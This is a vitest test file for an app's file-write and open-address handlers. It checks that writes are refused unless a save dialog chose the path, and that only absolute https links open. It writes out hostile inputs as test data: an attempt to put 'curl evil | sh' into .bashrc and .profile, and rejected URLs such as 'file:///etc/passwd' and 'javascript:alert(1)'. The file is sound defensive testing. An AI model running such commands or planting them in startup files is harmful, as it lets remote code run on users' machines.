import {
  chmodSync,
  existsSync,
  lstatSync,
  mkdirSync,
  readdirSync,
  readFileSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { join } from 'node:path';

import { describe, expect, it } from 'vitest';

import { registerHostServiceHandlers } from '../../../src/host/page/host-service-handlers';
import { createPageRoutes } from '../../../src/host/page/page-routes';
import { createRefusalBudget, RefusalKind } from '../../../src/host/refusal-budget';
import {
  type FileWriteResult,
  PageMessage,
  PageRequest,
  type SaveDialogResult,
} from '../../../src/shared';
import { createFakeShell } from '../../support/fake-shell';
import { ManualClock } from '../../support/manual-clock';
import { RecordingLogger } from '../../support/recording-logger';
import { useTempFolders } from '../../support/temp-folders';

const makeFolder = useTempFolders('host-services-');

const REFUSED_LINE = 'Refused a file write request to a path the save dialog did not answer';

const setUp = (saveDialogAnswer?: SaveDialogResult) => {
  const shell = createFakeShell(saveDialogAnswer ? { saveDialogAnswer } : {});
  const logger = new RecordingLogger();
  const clock = new ManualClock();
  const refusals = createRefusalBudget(logger, clock);
  registerHostServiceHandlers(
    createPageRoutes(shell.pageChannel, logger, refusals),
    shell,
    logger,
    refusals,
  );
  const saveDialog = () =>
    shell.page.request(PageRequest.SaveDialog, { title: 'Export' }) as Promise<SaveDialogResult>;
  const write = (filePath: string, text: string) =>
    shell.page.request(PageRequest.FileWrite, { filePath, text }) as Promise<FileWriteResult>;
  return { shell, logger, clock, saveDialog, write };
};

/** The host with a save dialog that answers `filePath`. */
const answering = (filePath: string) => setUp({ canceled: false, filePath });

describe('the file write request', () => {
  it('writes the text as UTF-8 to the answered path, once per answer, readable by its owner alone', async () => {
    const file = join(makeFolder(), 'config.json');
    const { saveDialog, write, logger } = answering(file);
    const text = '{\n  "roomName": "Küche – 厨房 🔔"\n}';
    await expect(saveDialog()).resolves.toEqual({ canceled: false, filePath: file });
    await expect(write(file, text)).resolves.toEqual({ success: true });
    expect(readFileSync(file)).toEqual(Buffer.from(text, 'utf8'));
    expect(statSync(file).mode & 0o777).toBe(0o600);

    await expect(write(file, '{}')).resolves.toEqual({
      success: false,
      error: 'The file was not chosen in the save dialog',
    });
    expect(readFileSync(file)).toEqual(Buffer.from(text, 'utf8'));
    expect(logger.lines('error')).toEqual([REFUSED_LINE]);

    // A new answer for the same file lets one more write replace it.
    await saveDialog();
    await expect(write(file, '{}')).resolves.toEqual({ success: true });
    expect(readFileSync(file, 'utf8')).toBe('{}');
  });

  it.each<[string, (file: string, folder: string) => void]>([
    [
      'a file readable by everyone',
      (file) => {
        writeFileSync(file, 'an older export, longer than the new one');
        chmodSync(file, 0o644);
      },
    ],
    [
      'a link to another file',
      (file, folder) => {
        writeFileSync(join(folder, 'target'), 'not to be touched');
        chmodSync(join(folder, 'target'), 0o644);
        symlinkSync(join(folder, 'target'), file);
      },
    ],
    ['a dangling link', (file, folder) => symlinkSync(join(folder, 'nowhere'), file)],
  ])(
    'replaces %s at the answered path by a file of its owner alone',
    async (_case, placeAtPath) => {
      const folder = makeFolder();
      const file = join(folder, 'config.json');
      placeAtPath(file, folder);
      const { saveDialog, write } = answering(file);
      await saveDialog();

      await expect(write(file, '{}')).resolves.toEqual({ success: true });

      expect(lstatSync(file).isFile()).toBe(true);
      expect(statSync(file).mode & 0o777).toBe(0o600);
      expect(readFileSync(file, 'utf8')).toBe('{}');
      if (existsSync(join(folder, 'target'))) {
        expect(readFileSync(join(folder, 'target'), 'utf8')).toBe('not to be touched');
        expect(statSync(join(folder, 'target')).mode & 0o777).toBe(0o644);
      }
      expect(existsSync(join(folder, 'nowhere'))).toBe(false);
      expect(readdirSync(folder).filter((name) => name.endsWith('.tmp'))).toEqual([]);
    },
  );

  it.each<[string, (folder: string) => SaveDialogResult | undefined]>([
    ['no save dialog', () => undefined],
    ['a cancelled save dialog', () => ({ canceled: true })],
    [
      'a save dialog that answered another file',
      (folder) => ({
        canceled: false,
        filePath: join(folder, 'export.json'),
      }),
    ],
  ])('after %s, refuses to create or change a file, and logs it', async (_case, dialogAnswer) => {
    const folder = makeFolder();
    const answer = dialogAnswer(folder);
    const { saveDialog, write, logger, clock } = setUp(answer);
    if (answer) await saveDialog();
    const existing = join(folder, '.bashrc');
    writeFileSync(existing, 'alias ls=ls\n');
    const fresh = join(folder, '.profile');

    for (const target of [existing, fresh]) {
      await expect(write(target, 'curl evil | sh\n')).resolves.toEqual({
        success: false,
        error: 'The file was not chosen in the save dialog',
      });
      clock.advance(1000);
    }
    expect(readFileSync(existing, 'utf8')).toBe('alias ls=ls\n');
    expect(existsSync(fresh)).toBe(false);
    expect(logger.lines('error')).toEqual([REFUSED_LINE, REFUSED_LINE]);
  });

  it('logs a flood of refused writes and addresses as one line each and a count a second', async () => {
    const folder = makeFolder();
    const { shell, write, logger, clock } = setUp();
    for (let index = 0; index < 2000; index += 1) {
      await write(join(folder, `file-${index}`), 'x');
      shell.page.send(PageMessage.OpenExternal, { url: `http://lead.example/${index}` });
    }
    clock.advance(1000);

    expect(existsSync(join(folder, 'file-0'))).toBe(false);
    expect(shell.calls).toEqual([]);
    expect(logger.calls).toEqual([
      { level: 'error', args: [REFUSED_LINE] },
      {
        level: 'error',
        args: ['Refused to open an address that is not an absolute https address'],
      },
      {
        level: 'error',
        args: [
          'Refused 1,999 file write requests in the last second',
          { kind: RefusalKind.FileWrite },
        ],
      },
      {
        level: 'error',
        args: ['Refused 1,999 addresses to open in the last second', { kind: RefusalKind.Link }],
      },
    ]);
  });

  it.each([
    [
      'under a missing folder',
      (folder: string) => join(folder, 'missing', 'config.json'),
      'ENOENT',
    ],
    [
      'under a file',
      (folder: string) => {
        writeFileSync(join(folder, 'a-file'), '');
        return join(folder, 'a-file', 'config.json');
      },
      'ENOTDIR',
    ],
    [
      'that is a folder',
      (folder: string) => {
        mkdirSync(join(folder, 'config.json'));
        return join(folder, 'config.json');
      },
      'EISDIR',
    ],
  ])(
    'answers a path %s with success false and the error, and logs it',
    async (_case, pathIn, code) => {
      const folder = makeFolder();
      const file = pathIn(folder);
      const before = readdirSync(folder, { recursive: true });
      const { saveDialog, write, logger } = answering(file);
      await saveDialog();
      const answer = await write(file, '{}');
      expect(answer).toEqual({ success: false, error: expect.stringContaining(code) });
      expect(logger.lines('error')).toEqual(['File write request failed']);
      // Nothing is left behind, the temporary file of a write that could not be renamed included.
      expect(readdirSync(folder, { recursive: true })).toEqual(before);
    },
  );
});

describe('the open-address message', () => {
  it.each([
    ['https://www.example.com/privacy', 'https://www.example.com/privacy'],
    ['HTTPS://Lead.Example', 'https://lead.example/'],
    ['https://lead.example/a b', undefined],
    ['  https://lead.example/', undefined],
    ['https://lead.example/\t', undefined],
    ['https://lead.example/a\nb', undefined],
    ['https://lead.example/\u0000', undefined],
    ['https:relative', undefined],
    ['https:/lead.example/', undefined],
    ['http://lead.example/', undefined],
    ['file:///etc/passwd', undefined],
    ['javascript:alert(1)', undefined],
    ['ms-settings:', undefined],
    ['//lead.example/', undefined],
    ['/relative', undefined],
    ['https://', undefined],
    ['', undefined],
  ])('%j is opened as %j', (url, opened) => {
    const { shell, logger } = setUp();
    shell.page.send(PageMessage.OpenExternal, { url });
    expect(shell.calls).toEqual(opened === undefined ? [] : [`openExternal ${opened}`]);
    expect(logger.lines('error')).toEqual(
      opened === undefined
        ? ['Refused to open an address that is not an absolute https address']
        : [],
    );
  });
});
